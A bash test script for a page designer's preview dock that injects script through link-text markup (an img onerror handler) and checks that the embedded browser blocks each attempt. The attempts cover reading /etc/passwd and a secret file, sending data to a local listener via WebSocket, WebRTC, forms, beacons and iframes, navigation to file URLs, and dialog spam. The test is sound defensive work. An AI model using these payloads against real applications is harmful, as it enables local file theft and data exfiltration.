#!/usr/bin/env bash
# The page dock shows a published page and gives it nothing of the
# designer's: each row is a project whose link text holds markup with a
# script (published verbatim, as link texts are) that tries one way out of
# the dock, with a listener on 127.0.0.1 that must hear nothing. The real
# program runs on a virtual X display with the real browser engine; after
# the script has run, the engine must hold the published page and no other,
# that page must show the bar, no local file's content may be anywhere in
# it, no dialog of the page may be over the window, and the listener must
# have heard nothing. The page is read through the engine's remote debugging
# port. Run as an ordinary user, the engine keeps its sandbox.
#   HostileDockUnderXvfb.sh PAGEWRIGHT SHOTS
set -euo pipefail

source "$(dirname "${BASH_SOURCE[0]}")/XvfbSession.sh"
port="$(python3 -c 'import socket; s = socket.socket(); s.bind(("127.0.0.1", 0)); print(s.getsockname()[1])')"
export QTWEBENGINE_REMOTE_DEBUGGING="127.0.0.1:$port"
# A home of the test's own, with a file only its owner may read.
export HOME="$work/home"
mkdir -p "$HOME"
secret="$HOME/secret.txt"
token="dock-secret-$RANDOM$RANDOM"
(umask 077 && echo "$token" >"$secret")
if [[ "$(id -u)" -eq 0 ]]; then
    # The engine's sandbox refuses to run as root (PageDockUnderXvfb.sh
    # checks what the dock says then); only the tests switch it off.
    export QTWEBENGINE_DISABLE_SANDBOX=1
fi
# The listener and the program a failed row leaves behind, by their ids.
stop_row() {
    local file
    for file in "$work/program.pid" "$work/listener.pid"; do
        if [[ -s "$file" ]]; then
            kill "$(cat "$file")" 2>/dev/null || true
        fi
        rm -f "$file"
    done
    wait 2>/dev/null || true
}
trap 'stop_row; rm -rf "$work"' EXIT

page() {
    timeout 15 node --experimental-websocket --no-warnings "$here/PageProbe.mjs" "$port" "$1"
}

# Each row: its name, a tab, and the script the link text runs. @PORT@ is
# the listener's port and @SECRET@ the owner-only file's path. say(what,
# value) keeps what the script got hold of in window.leak; done() says the
# script has done all it tries.
rows="$(cat <<'ROWS'
fetch	Promise.all(['file:///etc/passwd','file://@SECRET@'].map(u=>fetch(u).then(r=>r.text()).then(t=>say(u,t),e=>say(u,'refused '+e)))).then(done)
xhr	for(const u of ['file:///etc/passwd','file://@SECRET@']){try{const x=new XMLHttpRequest();x.open('GET',u,false);x.send();say(u,x.responseText)}catch(e){say(u,'refused '+e)}}done()
websocket	const w=new WebSocket('ws://127.0.0.1:@PORT@/dock');w.onopen=()=>{say('ws','open');w.send('leak')};w.onerror=()=>say('ws','error');setTimeout(done,2000)
webrtc	const c=new RTCPeerConnection({iceServers:[{urls:['stun:127.0.0.1:@PORT@','turn:127.0.0.1:@PORT@?transport=udp','turn:127.0.0.1:@PORT@?transport=tcp'],username:'dock',credential:'dock'}]});c.createDataChannel('leak');c.onicecandidate=e=>say('ice',e.candidate?e.candidate.candidate:'end');c.createOffer().then(o=>c.setLocalDescription(o));setTimeout(done,4000)
form	const f=document.createElement('form');f.method='post';f.action='http://127.0.0.1:@PORT@/form';const i=document.createElement('input');i.name='leak';i.value='leak';f.appendChild(i);document.body.appendChild(f);setTimeout(done,500);f.submit()
form-file	const f=document.createElement('form');f.action='file:///etc/passwd';document.body.appendChild(f);setTimeout(done,500);f.submit()
location	setTimeout(done,500);location='http://127.0.0.1:@PORT@/location'
location-file	setTimeout(done,500);location='file://@SECRET@'
refresh	const m=document.createElement('meta');m.httpEquiv='refresh';m.content='0;url=file:///etc/passwd';document.head.appendChild(m);setTimeout(done,1000)
dialog	setTimeout(done,500);alert('dock alert');confirm('dock confirm');prompt('dock prompt')
window-open	window.open('http://127.0.0.1:@PORT@/open');window.open('file://@SECRET@','_self');const f=document.createElement('iframe');f.name='w';document.body.appendChild(f);window.open('file:///etc/passwd','w');setTimeout(()=>{try{say('w',f.contentDocument.body.innerText)}catch(e){say('w','refused '+e)}done()},1000)
subresources	const m=new Image();m.src='http://127.0.0.1:@PORT@/img';const f=document.createElement('iframe');f.src='http://127.0.0.1:@PORT@/frame';document.body.appendChild(f);const g=document.createElement('iframe');g.src='file:///etc/passwd';g.onload=()=>{try{say('frame',g.contentDocument.body.innerText)}catch(e){say('frame','refused '+e)}};document.body.appendChild(g);navigator.sendBeacon('http://127.0.0.1:@PORT@/beacon','leak');setTimeout(done,2000)
ROWS
)"

# The project for row script $1, with the listener on port $2, as $3.
hostile_project() {
    "$program" new -o "$work/plain.pwx" >/dev/null
    "$program" dump "$work/plain.pwx" >"$work/plain.json"
    SCRIPT="$1" LISTENER="$2" SECRET="$secret" python3 - "$work/plain.json" "$work/hostile.json" <<'PY'
import json, os, sys
script = os.environ["SCRIPT"].replace("@PORT@", os.environ["LISTENER"]).replace(
    "@SECRET@", os.environ["SECRET"])
script = ("if(!window.hostileRan){window.hostileRan=true;window.leak='';"
          "const say=(what,value)=>{window.leak+=what+': '+value+'\\n'};"
          "const done=()=>{window.hostileDone=true};" + script + "}")
assert '"' not in script and "&" not in script
block = json.load(open(sys.argv[1]))
block["m_aButtons"][0]["m_aItems"][0]["m_aItems"][0]["m_strText"] = (
    f'<img alt="p" src="x" onerror="{script}">')
json.dump(block, open(sys.argv[2], "w"))
PY
    "$program" load-json "$work/hostile.json" -o "$3" >/dev/null
}

# Fails row $1 when a dialog of the page is over the window: a script could
# open one after another for ever.
no_dialog() {
    local dialogs='[Aa]lert|[Cc]onfirm|[Pp]rompt'
    ! xdotool search --onlyvisible --name "$dialogs" >/dev/null 2>&1 ||
        fail "$1: the page opened a dialog: $(xdotool search --onlyvisible --name "$dialogs" \
            getwindowname 2>&1 | head -1)"
}

# Runs row $1 with script $2; fails (ending only its own subshell) when the
# page reached out, read a file or left.
run_row() {
    local name="$1" script="$2" published pages seen listener
    : >"$work/heard.txt"
    rm -f "$work/listener.txt"
    python3 "$here/SilentListener.py" "$work/heard.txt" >"$work/listener.txt" &
    # The interpreter may run under a launcher of its own: the listener
    # names its process itself.
    local launcher=$! listening
    until grep -qx '[0-9]* [0-9]*' "$work/listener.txt" 2>/dev/null; do
        kill -0 "$launcher" 2>/dev/null || fail "$name: the listener did not start"
        sleep 0.05
    done
    read -r listening listener <"$work/listener.txt"
    echo "$listener" >"$work/listener.pid"
    hostile_project "$script" "$listening" "$work/$name.pwx"

    QT_QPA_PLATFORM=xcb "$program" edit "$work/$name.pwx" >"$work/out.txt" 2>&1 &
    pid=$!
    echo "$pid" >"$work/program.pid"
    main="$(window "$name\\.pwx")"
    focus "$main"
    xdotool key F6
    local until=$((SECONDS + 20))
    while ((SECONDS < until)); do
        no_dialog "$name"
        [[ "$(page "document.body.innerText.includes('SOCIAL MEDIA')" 2>/dev/null)" == true ]] && break
        sleep 0.1
    done
    # The engine draws through OpenGL, for which the toolkit makes the
    # window's X window anew.
    main="$(window "$name\\.pwx")"
    published="$(page 'location.href' 2>&1 | tr -d '"')" ||
        fail "$name: the published page is not shown ($published; the engine holds $(page --pages))"
    [[ "$(page 'window.hostileRan === true')" == true ]] ||
        fail "$name: the link text's script did not run, so the row shows nothing"
    until=$((SECONDS + 10))
    while ((SECONDS < until)); do
        [[ "$(page 'window.hostileDone === true' 2>/dev/null)" == true ]] && break
        sleep 0.1
    done
    # What the script set going (a navigation, a connection) has time to land.
    sleep 1.5
    no_dialog "$name"
    pages="$(page --pages)" || fail "$name: the engine's pages cannot be listed"
    [[ "$pages" == "[\"$published\"]" ]] ||
        fail "$name: the dock left the published page $published: the engine holds $pages"
    # (A reload of the dock's own may be under way: it shows the bar again.)
    until=$((SECONDS + 10))
    until [[ "$(page "document.body.innerText.includes('SOCIAL MEDIA')" 2>/dev/null)" == true ]]; do
        ((SECONDS < until)) || fail "$name: the published page no longer shows the bar: \
$(page 'document.documentElement.outerHTML.slice(0, 300)' 2>&1)"
        sleep 0.1
    done
    seen="$(page "[window.leak, document.title, document.documentElement.outerHTML].join(' ')")" ||
        fail "$name: the page cannot be read"
    [[ "$seen" != *"root:x:0:0"* ]] || fail "$name: the page read /etc/passwd"
    [[ "$seen" != *"$token"* ]] || fail "$name: the page read $secret"
    [[ ! -s "$work/heard.txt" ]] || fail "$name: the listener heard: $(head -c 300 "$work/heard.txt")"
    echo "$name: what the page's script saw: $(page 'window.leak' | head -c 600)"
    focus "$main"
    xdotool key ctrl+q
    timeout 30 tail --pid="$pid" -f /dev/null || fail "$name: the window did not close on Ctrl+Q"
}

failed=()
while IFS=$'\t' read -r name script; do
    # HOSTILE_ROW=NAME runs only that row.
    [[ -z "${HOSTILE_ROW:-}" || "$name" == "$HOSTILE_ROW" ]] || continue
    if (run_row "$name" "$script"); then
        echo "PASS: $name"
    else
        failed+=("$name")
    fi
    stop_row
done <<<"$rows"
((${#failed[@]} == 0)) || fail "the dock let a hostile page through: ${failed[*]}"
echo "PASS: every hostile page stayed in the dock"
